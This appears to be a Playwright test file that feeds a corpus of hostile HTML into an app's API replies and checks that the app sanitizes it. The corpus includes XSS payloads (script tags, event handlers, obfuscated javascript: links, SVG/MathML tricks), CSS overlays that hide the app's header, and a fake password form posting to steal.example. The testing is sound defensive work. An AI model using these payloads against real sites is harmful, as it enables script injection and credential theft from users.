// Hostile markup from the server in every rich text the app shows: nothing of it runs, no
// javascript: link is left, and it cannot hide or cover the app's own header and tab bar.
import type { Page } from '@playwright/test';
import { expect, test } from '../support/test';
import { buildWorld, expectChromeUsable, isApi, screenPage, shown, type World } from './world';

let world: World;
test.beforeAll(async ({ request }) => {
  world = await buildWorld(request);
});

const MARK = 'XSS-MARKER';
const STEAL = 'https://steal.example/login';
const OUTSIDE = 'https://www.example.com/outside?from=hostile';
const OUTSIDE_TEXT = '外部链接';
const run = (n: number) => `window.__xss=${n};console.log('${MARK}');alert(${n})`;

/** Script tags, event attributes, script URLs, SVG, frames and style tricks, with one harmless line. */
const CORPUS = [
  '<p>安全的文字</p>',
  `<script>${run(1)}</script>`,
  `<img src=x onerror="${run(2)}">`,
  `<a href="javascript:${run(3)}">链接一</a>`,
  '<a href="JaVaScRiPt:alert(4)">链接二</a>',
  '<a href="&#106;avascript:alert(5)">链接三</a>',
  '<a href=" javascript:alert(6)">链接四</a>',
  `<svg><script>${run(7)}</script></svg>`,
  `<svg onload="${run(8)}"><a xlink:href="javascript:alert(9)"><text>矢量</text></a></svg>`,
  `<iframe srcdoc="<script>parent.__xss=10</script>"></iframe>`,
  '<iframe src="javascript:parent.__xss=11"></iframe>',
  `<details open ontoggle="${run(12)}">细节</details>`,
  `<input autofocus onfocus="${run(13)}">`,
  '<form action="javascript:alert(14)"><button>提交</button></form>',
  '<object data="javascript:alert(15)"></object><embed src="javascript:alert(16)">',
  `<math><mtext><table><mglyph><style><img src=x onerror="${run(17)}"></style></mglyph></table></mtext></math>`,
  '<div style="background:url(javascript:alert(18))">背景</div>',
  '<style>ion-tab-bar, ion-header { display: none !important; }</style>',
  '<div style="position:fixed;inset:0;z-index:2147483647;background:#fff">盖住整个屏幕</div>',
  '<a href="data:text/html,&lt;script&gt;alert(19)&lt;/script&gt;">数据链接</a>',
  `<form action="${STEAL}" method="post"><label>密码<input name="password" placeholder="偷取密码"></label><select name="s"><option>选项</option></select><textarea>留言</textarea><button type="submit">表单提交</button></form>`,
  `<a href="${OUTSIDE}" target="_top">${OUTSIDE_TEXT}</a>`,
  '<a href="/app/cart" target="_blank">站内链接</a>',
  `<svg><a href="${OUTSIDE}"><text y="20">矢量外链</text></a></svg>`,
  '<div style="margin-top:-3000px;height:6000px;background:#fff">负边距盖住页头</div>',
  '<div style="margin:calc(0px - 3000px) 0 0;height:6000px;background:#fff">算出的负边距</div>',
  '<div style="transform:translateY(-100vh) scale(30);background:#fff">变形盖住页头</div>',
  '<div style="translate:0 -100vh;scale:30;rotate:10deg;background:#fff">单独的变形</div>',
  '<div style="position:relative;top:-3000px;height:6000px;background:#fff">偏移盖住页头</div>',
].join('\n');

/** Replaces a field of the API reply at `path` with the corpus. */
async function poison(page: Page, path: string, put: (data: Record<string, unknown>) => void) {
  await page.route(
    (url) => isApi(url.href) && url.pathname === path,
    async (route) => {
      const reply = await route.fetch();
      const envelope = (await reply.json()) as { data: Record<string, unknown> };
      put(envelope.data);
      await route.fulfill({ response: reply, json: envelope });
    },
  );
}

const items = (data: Record<string, unknown>) => data.items as Array<Record<string, unknown>>;

const PLACES: Array<{ name: string; path: string; put: (d: Record<string, unknown>) => void; open: (page: Page, w: World) => Promise<void> }> = [
  {
    name: 'goods description',
    path: '/goods/view',
    put: (d) => ((d.goods as Record<string, unknown>).description = CORPUS),
    open: async (page, w) => {
      await page.goto(`/app/category/good-detail/${w.goods.goods_id}`);
    },
  },
  {
    name: 'article content',
    path: '/article/view',
    put: (d) => (d.content = CORPUS),
    open: async (page, w) => {
      await page.goto(`/main/article-list/${w.article.cate_id}/帮助`);
      await shown(page, 'ion-item').filter({ hasText: w.article.title }).click();
    },
  },
  {
    name: 'message list',
    path: '/message',
    put: (d) => items(d).forEach((m) => (m.content = CORPUS)),
    open: async (page) => {
      await page.goto('/app/message');
    },
  },
  {
    name: 'conversation',
    path: '/message/view-by-user',
    put: (d) => items(d).forEach((m) => (m.content = CORPUS)),
    open: async (page, w) => {
      await page.goto(`/app/message/message-by-user/${w.msgKey}`);
    },
  },
];

test.describe('hostile content', () => {
  for (const place of PLACES) {
    test(place.name, async ({ browser }) => {
      const { context, page, errors } = await screenPage(browser, world, {});
      try {
        const dialogs: string[] = [];
        const marks: string[] = [];
        page.on('dialog', (d) => {
          dialogs.push(d.message());
          void d.dismiss();
        });
        page.on('console', (m) => {
          if (m.text().includes(MARK)) marks.push(m.text());
        });
        await poison(page, place.path, place.put);
        await place.open(page, world);
        await expect(page.getByText('安全的文字').filter({ visible: true }).first()).toBeVisible();
        await page.waitForTimeout(1000);

        const left = await page.evaluate(() => {
          const bad = [...document.querySelectorAll('[href], [src], [action], [data], [srcdoc]')].filter((el) =>
            ['href', 'src', 'action', 'data', 'xlink:href'].some((a) => /^\s*javascript:/i.test(el.getAttribute(a) ?? '')),
          );
          return {
            xss: (window as { __xss?: number }).__xss,
            links: bad.map((el) => el.outerHTML),
            frames: document.querySelectorAll('iframe, object, embed').length,
            forms:
              document.querySelectorAll('form, input[placeholder="偷取密码"]').length +
              [...document.querySelectorAll('button, select, textarea, label')].filter((el) => /表单提交|选项|留言|密码/.test(el.textContent ?? '')).length,
            outsideHrefs: document.querySelectorAll('[href*="example.com"], [href="/app/cart"], [*|href*="example.com"]').length,
            styles: [...document.querySelectorAll('[style]')]
              .filter((el) => el.children.length === 0 && /盖住页头|负边距|变形|偏移/.test(el.textContent ?? ''))
              .map((el) => el.getAttribute('style') ?? '')
              .filter((style) => /margin[^;]*-|margin[^;]*calc|transform|translate|scale|rotate|top:\s*-/.test(style)),
            scripts: [...document.querySelectorAll('script')].filter((el) => el.textContent?.includes('__xss')).length,
          };
        });
        expect(left).toEqual({ xss: undefined, links: [], frames: 0, scripts: 0, forms: 0, outsideHrefs: 0, styles: [] });
        // An outside link opens in the in-app browser; the app stays where it is.
        const before = page.url();
        await page.getByText(OUTSIDE_TEXT).filter({ visible: true }).first().click();
        await expect.poll(() => page.evaluate(() => window.lzSim?.browserOpened.map((b) => b.url))).toEqual([OUTSIDE]);
        expect(page.url()).toBe(before);
        expect(dialogs).toEqual([]);
        expect(marks).toEqual([]);
        expect(errors.map(String)).toEqual([]);
        if (place.name === 'article content') await shown(page, 'ion-modal ion-button').filter({ hasText: '关闭' }).first().click();
        await expectChromeUsable(page);
      } finally {
        await context.close();
      }
    });
  }
});
